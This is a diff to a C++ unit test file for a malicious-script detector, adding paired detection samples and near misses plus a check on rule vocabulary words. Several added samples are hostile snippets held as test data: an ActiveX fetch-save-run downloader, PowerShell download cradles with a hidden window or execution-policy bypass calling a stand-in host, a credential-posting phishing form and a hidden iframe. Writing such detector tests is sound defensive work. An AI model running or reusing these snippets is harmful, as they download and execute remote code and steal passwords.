@@ -5,6 +5,7 @@
 
 #include <cstdio>
 #include <cstring>
+#include <set>
 #include <string>
 #include <vector>
 
@@ -113,8 +114,15 @@ TEST(ModelService, EachRuleReportsOnItsSampleAndNotOnANearMiss) {
     const Case cases[] = {
         {"escapes", escapes_sample(120), 29901, "js.obfuscated.escapes"},
         {"escapes: too few removed", escapes_sample(30) + repeat("var a = b + c;\n", 20), 0, ""},
+        {"escapes: 40% of the script, handed to eval",
+         "var p = \"" + hex_escapes(80) + "\";\neval(p);\n" + repeat("var a = b + c;\n", 14), 29901,
+         "js.obfuscated.escapes"},
+        {"escapes: 40% of the script, never run",
+         "var p = \"" + hex_escapes(80) + "\";\nx = p;\n" + repeat("var a = b + c;\n", 14), 0, ""},
         {"charcodes", charcodes_sample(true), 29902, "js.obfuscated.charcodes"},
-        {"charcodes: one call", charcodes_sample(false), 0, ""},
+        {"charcodes: one call with the codes as its list", charcodes_sample(false), 29902, "js.obfuscated.charcodes"},
+        {"charcodes: one call among numbers without commas",
+         "var c = String.fromCharCode(" + repeat("104,", 10) + "47);\n" + repeat("x = 1234567;\n", 40), 0, ""},
         {"percent (before escapes)", percent_sample(true), 29903, "js.obfuscated.percent"},
         {"percent without eval: still escapes", percent_sample(false), 29901, "js.obfuscated.escapes"},
         {"page: percent", page(percent_sample(true)), 29905, "html.obfuscated.percent"},
@@ -132,6 +140,44 @@ TEST(ModelService, EachRuleReportsOnItsSampleAndNotOnANearMiss) {
         {"packed: GaccessibleValue", "var k = \"" + packed_text(2000) + "\";\nGaccessibleValue = k;\n", 0, ""},
         {"packed: timeval", "var k = \"" + packed_text(2000) + "\";\nstruct timeval k;\n", 0, ""},
         {"packed: FieldEvaluator", "var k = \"" + packed_text(2000) + "\";\nFieldEvaluator.k = k;\n", 0, ""},
+        // The families named by what the script does, each beside a near miss.
+        {"downloader: fetch, save and run",
+         "var h = new ActiveXObject(\"MSXML2.XMLHTTP\"); h.open(\"GET\", u, false); h.send();\n"
+         "var s = new ActiveXObject(\"ADODB.Stream\"); s.Write(h.responseBody); s.SaveToFile(f, 2);\n"
+         "new ActiveXObject(\"WScript.Shell\").Run(f);\n",
+         29907, "js.downloader.activex"},
+        {"downloader: fetch and evaluate, no shell",
+         "var h = new ActiveXObject(\"MSXML2.XMLHTTP\"); h.open(\"GET\", u, false); h.send();\n"
+         "var data = eval(\"(\" + h.responseText + \")\");\n",
+         0, ""},
+        {"cradle: hidden PowerShell web client",
+         "powershell -w hidden -c \"(New-Object Net.WebClient).DownloadString('http://a.example.invalid/')\"\n",
+         29910, "script.cradle.batch"},
+        {"cradle: an install line with a policy bypass, no hidden window",
+         "powershell -ExecutionPolicy Bypass -c \"iex (New-Object Net.WebClient).DownloadString('http://a.example.invalid/')\"\n",
+         0, ""},
+        {"phishing: password form posting elsewhere",
+         "<html><head><title>Verify your account</title></head><body><form action=\"https://c.example.invalid/p\">"
+         "<input type=\"text\" name=\"u\"><input type=\"password\" name=\"p\"></form></body></html>",
+         29911, "html.phish.form"},
+        {"phishing: the same form posting to its own path",
+         "<html><head><title>Verify your account</title></head><body><form action=\"/login\">"
+         "<input type=\"text\" name=\"u\"><input type=\"password\" name=\"p\"></form></body></html>",
+         0, ""},
+        {"iframe: a hidden frame written", page("document.write('<iframe src=\"http://a.example.invalid/\" width=0 height=0></iframe>');"),
+         29912, "html.redirect.iframe"},
+        {"iframe: a visible frame written", page("document.write('<iframe src=\"http://a.example.invalid/\" width=560 height=315></iframe>');"),
+         0, ""},
+        {"chr: a quote and a line break spelt in a long script",
+         "Dim q : q = Chr(34)\nDim n : n = Chr(13) & Chr(10)\n" + repeat("WScript.Echo q & \"line\" & q & n\n", 20), 0, ""},
+        {"strreverse: a syntax mode listing the names",
+         "var builtins = function(words) { return words; }([\"StrReverse\", \"Execute\", \"Chr\", \"Mid\"]);\n" +
+             repeat("var a = b + c;\n", 20),
+         0, ""},
+        {"page: escapes 40% handed to eval",
+         page("var p = \"" + hex_escapes(80) + "\";\neval(p);\n" + repeat("var a = b + c;\n", 14)), 29906,
+         "html.obfuscated.escapes"},
+        {"page: one character-code call", page(charcodes_sample(false)), 29916, "html.obfuscated.charcodes"},
         {"charcodes: a numeric table of many arrays", charcodes_sample(true) + repeat("[10,20],", 101), 0, ""},
         {"charcodes: 100 arrays", charcodes_sample(true) + repeat("[10,20],", 100), 29902, "js.obfuscated.charcodes"},
     };
@@ -183,6 +229,45 @@ TEST(ModelService, BuiltInBlobIsAcceptedAndAlteredOnesAreRefused) {
                                  copy.data(), size, &handle));
     EXPECT_EQ(0u, test_host_leaks(host));
     test_host_destroy(host);
+}
+
+// Every word the built-in rules count is a word of the vocabulary: the word query answers -1 for
+// any other text, which fails its test, so a misspelt word would silently disable its rule.
+TEST(ModelService, BuiltInRulesAskOnlyForVocabularyWords) {
+    std::set<std::string> vocabulary;
+    for (i32 id = 1; id <= 1724; ++id) {
+        u8 buffer[96] = {};
+        const i32 n = dict1_copy_word(id, buffer, sizeof buffer);
+        ASSERT_GT(n, 0) << id;
+        vocabulary.insert(std::string(reinterpret_cast<const char*>(buffer), static_cast<size_t>(n)));
+    }
+    const u8* b = nullptr;
+    const u32 size = embedded_model_blob(&b);
+    auto get32 = [&](u32 at) { return u32(b[at]) | u32(b[at + 1]) << 8 | u32(b[at + 2]) << 16 | u32(b[at + 3]) << 24; };
+    auto get16 = [&](u32 at) { return u32(b[at]) | u32(b[at + 1]) << 8; };
+    const u32 rules = get32(16);
+    u32 at = 32, words = 0;
+    for (u32 r = 0; r < rules; ++r) {
+        ASSERT_LT(at + 40, size);
+        const u32 end = at + get16(at + 2);
+        for (u32 t = at + 40; t < end; t += get16(t + 2)) {
+            const u8 source = b[t];
+            const u32 id = get32(t + 4);
+            if ((source != 3 && source != 5 && source != 7) || id < 19952 || id > 19954) continue;
+            const std::string argument(reinterpret_cast<const char*>(b + t + 16), get32(t + 8) & 0xFFFF);
+            size_t from = 0;
+            for (;;) {
+                const size_t bar = source == 5 ? argument.find('|', from) : std::string::npos;
+                const std::string word = argument.substr(from, bar == std::string::npos ? std::string::npos : bar - from);
+                EXPECT_TRUE(vocabulary.count(word)) << "rule " << r << ": \"" << word << "\"";
+                ++words;
+                if (bar == std::string::npos) break;
+                from = bar + 1;
+            }
+        }
+        at = end;
+    }
+    EXPECT_GT(words, 100u);
 }
 
 }  // namespace
